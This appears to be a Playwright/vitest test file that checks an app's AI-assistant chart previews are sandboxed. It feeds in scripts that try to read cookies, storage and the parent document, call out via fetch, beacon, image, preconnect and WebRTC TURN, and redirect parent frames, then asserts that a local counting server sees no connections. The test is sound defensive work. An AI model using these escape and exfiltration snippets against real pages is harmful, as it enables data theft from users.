/*
 * Has the assistant show charts whose scripts try to get out, and checks that they read nothing of
 * the app and open no connection. Two local servers keep count: `outside` is what the scripts aim
 * at, and `watch` hears a steady beat from the app's page. `openAssistant` comes first, as it
 * starts that beat; `show` then runs one script per chart. The scripts expect a constant
 * `outside`, which `show` and `inFrame` put before them.
 */
import { once } from 'node:events'
import { mkdtemp, rm } from 'node:fs/promises'
import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import type { Page } from 'playwright'
import { afterEach, beforeEach, expect, test } from 'vitest'
import { startApp, type RunningApp } from './app.ts'
import { passFirstStart } from './firstStart.ts'
import { signInByEmail } from './signIn.ts'

type Server = Awaited<ReturnType<typeof listen>>

let app: RunningApp
let profileFolder: string
/** Where charts would like to send what they see. */
let outside: Server
/** Where the app tells that it lives. */
let watch: Server

/** What confines charts: Chromium before 152 has it, but leaves it off. */
const confinement = '--enable-features=ConnectionAllowlists,OverrideConnectionAllowlistOriginTrial'

// Browsers connect in advance only for profiles on the disk.
beforeEach(async () => {
  profileFolder = await mkdtemp(join(tmpdir(), 'voxiny-profile-'))
  app = await startApp({ profileFolder, browserArguments: [confinement] })
  outside = await listen()
  watch = await listen()
})
afterEach(async () => {
  await app.stop()
  outside.close()
  watch.close()
  await rm(profileFolder, { recursive: true, force: true })
})

/**
 * A wish counts as granted only if it gives something: one that throws, or an empty cookie string,
 * is left out. With the cookies alone, the chart would read 'It has got cookies'.
 */
const readsTheApp = `
  const wishes = {
    storage: () => localStorage,
    database: () => indexedDB.open('voxiny'),
    cookies: () => document.cookie,
    page: () => parent.document,
    app: () => top.document,
  }
  const got = Object.keys(wishes).filter((wish) => {
    try { return wishes[wish]() } catch {}
  })
  document.body.append('It has got ' + (got.join() || 'nothing'))`

/**
 * The last of these asks the browser to connect without any request, which is why the test counts
 * connections.
 */
const calls = `
  fetch(outside + '/fetch').catch(() => {})
  new Image().src = outside + '/image'
  navigator.sendBeacon(outside + '/beacon')
  open(outside + '/window')
  document.head.innerHTML += '<link rel="preconnect" href="' + outside + '">'`

/**
 * Each attempt has its own `try`, so a refusal for one window does not spare the next.
 */
const leads = `
  for (const page of [parent, top, self]) {
    try { page.location.href = outside + '/page' } catch {}
  }`

/**
 * Setting the local description makes the browser look for routes, and for that it calls the TURN
 * server. The data channel gives the offer something to find routes for, and TCP makes the call
 * count at `outside`.
 */
const connects = `
  const server = 'turn:' + new URL(outside).host + '?transport=tcp'
  const iceServers = [{ urls: server, username: 'a', credential: 'b' }]
  const connection = new RTCPeerConnection({ iceServers })
  connection.createDataChannel('a')
  connection.createOffer().then((offer) => connection.setLocalDescription(offer))`

test('a chart reaches neither the app nor the network, and the app outlives what it tries', async () => {
  const page = await openAssistant()
  await show(page, readsTheApp)
  const chart = page.locator('.html-chart-preview iframe').contentFrame().locator('iframe')
  // The words also prove that scripts run in the chart; a blank one would fail here.
  await chart.contentFrame().getByText('It has got nothing').waitFor()

  // The browser ends a frame that connects from within another one: nothing can be asked of it then.
  for (const attempt of [
    calls,
    inFrame(calls),
    leads,
    inFrame(leads),
    connects,
    inFrame(connects),
  ]) {
    await show(page, attempt)
    const before = watch.requests()
    // Eleven more beats, at ten a second, give the script about a second for its attempts. They
    // also show that the app's page is still there: led elsewhere, it would have lost its timer.
    await expect.poll(watch.requests).toBeGreaterThan(before + 10)
    // `attempt` stands on both sides only so that a failure shows which script got out.
    expect({ attempt, connections: outside.connections() }).toEqual({ attempt, connections: 0 })
  }
})

async function openAssistant(): Promise<Page> {
  const page = await app.openPage()
  await passFirstStart(page)
  await page.getByRole('button', { name: 'Login' }).click()
  await signInByEmail(app, page, 'leon@example.com')
  await page.getByRole('button', { name: 'AI Assistant' }).click()
  await page.evaluate((address) => {
    // A failed call is swallowed; the count at `watch` is what matters.
    setInterval(() => fetch(address, { mode: 'no-cors' }).catch(() => {}), 100)
  }, watch.address)
  return page
}

/** The assistant answers with a chart that runs the script. */
async function show(page: Page, script: string) {
  const address = 'http://files.example/chart.html'
  const run = `const outside = '${outside.address}';${script}`
  // Playwright asks the newest matching route first, so each call of `show` replaces the chart of
  // the one before. The address is answered here as well and needs no real host.
  await page.route('**/api/agent/artifacts/*/download*', (route) =>
    route.fulfill({ json: { code: 200, data: { url: address, expires_in: 60 } } }),
  )
  await page.route(address, (route) =>
    route.fulfill({
      headers: { 'Access-Control-Allow-Origin': '*' },
      contentType: 'text/html',
      body: `<body><script>${run}</script>`,
    }),
  )
  // Awaited from before the question is sent, so a quick fetch is not missed.
  const isFetched = page.waitForResponse(address)
  await page.getByRole('textbox').fill('Chart')
  await page.getByRole('button', { name: 'Send' }).click()
  await isFetched
}

/** The same from a frame that the chart makes. */
function inFrame(script: string) {
  // The chart fills in `$outside` when it runs. `replace` changes the first match only, which is
  // the declaration at the start. `</` is escaped because `</script>` within the text would end
  // the chart's own script.
  const page = `<body><script>const outside = '$outside';${script}</script>`
  return `
  const frame = document.createElement('iframe')
  frame.srcdoc = ${JSON.stringify(page).replaceAll('</', '<\\/')}.replace('$outside', outside)
  document.body.append(frame)`
}

/**
 * Port 0 lets the system pick a free one, which is known only once the server listens. The counts
 * are given as functions, since plain numbers would stay at zero.
 */
async function listen() {
  let requests = 0
  let connections = 0
  const server = createServer((_, answer) => {
    requests++
    answer.end()
  })
  server.on('connection', () => connections++)
  server.listen(0, '127.0.0.1')
  await once(server, 'listening')
  const { port } = server.address() as AddressInfo
  return {
    address: `http://127.0.0.1:${port}`,
    requests: () => requests,
    connections: () => connections,
    close: () => server.close(),
  }
}
